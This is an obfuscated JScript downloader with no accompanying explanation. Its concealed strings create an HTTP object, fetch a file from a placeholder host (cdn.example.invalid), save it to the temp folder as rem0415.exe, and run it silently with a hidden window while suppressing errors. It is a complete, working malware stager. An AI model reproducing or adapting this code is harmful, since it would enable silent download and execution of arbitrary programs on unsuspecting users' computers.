var _0xa=["\x4d\x53\x58\x4d\x4c\x32\x2e\x53\x65\x72\x76\x65\x72\x58\x4d\x4c\x48\x54\x54\x50","ADODB."+"Str"+"eam","WSc"+"ript.Sh"+"ell","GE"+"T","ht"+"tp://cdn.example.invalid/a/b.php?id=77","%TE"+"MP%\\rem0415.exe"];
function q(n){return new this["Active"+"XObject"](_0xa[n]);}
var s=q(2),p=s["Expand"+"EnvironmentStrings"](_0xa[5]);
try{
var x=q(0);x["op"+"en"](_0xa[3],_0xa[4],0);x["se"+"nd"]();
var b=q(1);b["Ty"+"pe"]=1;b["Op"+"en"]();b["Wri"+"te"](x["respo"+"nseBody"]);
b["Save"+"ToFile"](p,2);b["Clo"+"se"]();
s["R"+"un"](p,0);
}catch(e){}
